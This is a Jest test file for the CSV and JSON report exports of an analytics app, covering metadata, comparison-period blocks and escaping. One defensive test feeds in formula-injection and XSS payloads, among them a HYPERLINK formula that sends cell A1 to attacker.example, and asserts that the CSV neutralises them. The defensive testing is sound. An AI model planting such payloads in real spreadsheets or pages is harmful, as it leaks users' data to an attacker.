import Papa from 'papaparse';

import { demoCatalog, demoReport } from './demo';
import { REPORT_CSV_FILE_NAME, REPORT_JSON_FILE_NAME, exportMetadata, reportCsvText, reportJsonDocument, reportJsonText } from './exportFiles';
import { DEFAULT_REPORT } from './settings';
import type { ReportConfig, ReportRange, ReportResult, StatsReport } from './types';

const RANGE: ReportRange = { current: ['2026-11-01', '2026-11-30'], previous: ['2026-10-02', '2026-10-31'], days: 30, includesToday: false };
const CONFIG: ReportConfig = { ...DEFAULT_REPORT, fields: ['partner_wo_nds', 'shows'], vat: true, timezone: 'Asia/Calcutta' };
// Values as the service sent them: texts stay texts in the JSON document.
const CURRENT: StatsReport = { points: [{ dimensions: { date: '2026-11-01' }, measures: [{ partner_wo_nds: '10.50', shows: 3 }] }], totals: {}, currencies: [], extra: 1 };

function result(previous: StatsReport | null, scoped = false): ReportResult {
  return {
    current: CURRENT,
    previous,
    config: CONFIG,
    range: RANGE,
    scope: scoped ? { kind: 'block', title: 'Banner top', value: { id: 'R-1' } } : null,
    updatedAt: 0,
    catalog: demoCatalog('main'),
  };
}

describe('report export files', () => {
  test('file names', () => {
    expect([REPORT_CSV_FILE_NAME, REPORT_JSON_FILE_NAME]).toEqual(['quelta-report.csv', 'quelta-report.json']);
  });

  test.each([
    [false, false, ['demo', 'false'], ['scope', '']],
    [true, true, ['demo', 'true'], ['scope', 'Banner top']],
  ])('metadata in demo mode %j, scoped %j', (demo, scoped, demoPair, scopePair) => {
    expect(exportMetadata(result(null, scoped), demo)).toEqual([
      ['period', '2026-11-01 / 2026-11-30'],
      ['currency', 'RUB'],
      ['timezone', 'Asia/Calcutta'],
      ['vat', 'true'],
      demoPair,
      scopePair,
    ]);
  });

  test('the JSON document without comparison', () => {
    const text = reportJsonText(result(null), false);
    expect(text).toBe(JSON.stringify(JSON.parse(text), null, 2));
    const document = JSON.parse(text);
    expect(Object.keys(document)).toEqual(['metadata', 'fields', 'current', 'previous', 'comparisonPeriod']);
    expect(document).toEqual({
      metadata: { period: '2026-11-01 / 2026-11-30', currency: 'RUB', timezone: 'Asia/Calcutta', vat: 'true', demo: 'false', scope: '' },
      fields: ['partner_wo_nds', 'shows'],
      current: CURRENT,
      previous: null,
      comparisonPeriod: null,
    });
  });

  test('with comparison the JSON names the previous period and the CSV has two blocks', () => {
    const previous = demoReport({ ...CONFIG, grouping: 'date|day' }, RANGE, true);
    const document = reportJsonDocument(result(previous, true), true);
    expect(document.previous).toBe(previous);
    expect(document.comparisonPeriod).toEqual(['2026-10-02', '2026-10-31']);
    expect(Object.keys(document.metadata)).not.toContain('comparison');

    const csv = reportCsvText(result(previous, true), true);
    const blocks = csv.split('\r\n\r\n');
    expect(blocks).toHaveLength(2);
    expect(blocks[0].endsWith('"date","partner_wo_nds","shows"\r\n"2026-11-01","10.5","3"')).toBe(true);
    expect(blocks[1].split('\r\n').slice(0, 9)).toEqual([
      '"# Quelta report"',
      '"period","2026-10-02 / 2026-10-31"',
      '"currency","RUB"',
      '"timezone","Asia/Calcutta"',
      '"vat","true"',
      '"demo","true"',
      '"scope","Banner top"',
      '"comparison","previous"',
      '"date","partner_wo_nds","shows"',
    ]);
    expect(blocks[1].split('\r\n')).toHaveLength(9 + 30);
  });
});

describe('hostile titles in the report files', () => {
  test.each([
    '=HYPERLINK("http://attacker.example/?"&A1,"open")',
    '\uFEFF @SUM(1+1)',
    '\t-2+3',
    '<img src=x onerror="alert(1)">',
    'a "quoted", line\r\nbreak',
  ])('%j stays text in the CSV and unchanged in the JSON', (title) => {
    const hostile: StatsReport = { ...CURRENT, points: [{ dimensions: { date: '2026-11-01', site: title }, measures: [{ shows: 1 }] }] };
    const scoped: ReportResult = { ...result(null), current: hostile, scope: { kind: 'site', title, value: { domain: 'x' } } };
    const cells = Papa.parse<string[]>(reportCsvText(scoped, false).slice(1)).data;
    const guarded = /^[\s\uFEFF]*[=+@-]/.test(title) ? "'" + title : title;
    expect(cells.find((row) => row[0] === 'scope')).toEqual(['scope', guarded]);
    expect(cells[cells.length - 1]).toEqual(['2026-11-01', guarded, '', '1']);
    const document = JSON.parse(reportJsonText(scoped, false));
    expect([document.metadata.scope, document.current.points[0].dimensions.site]).toEqual([title, title]);
  });
});
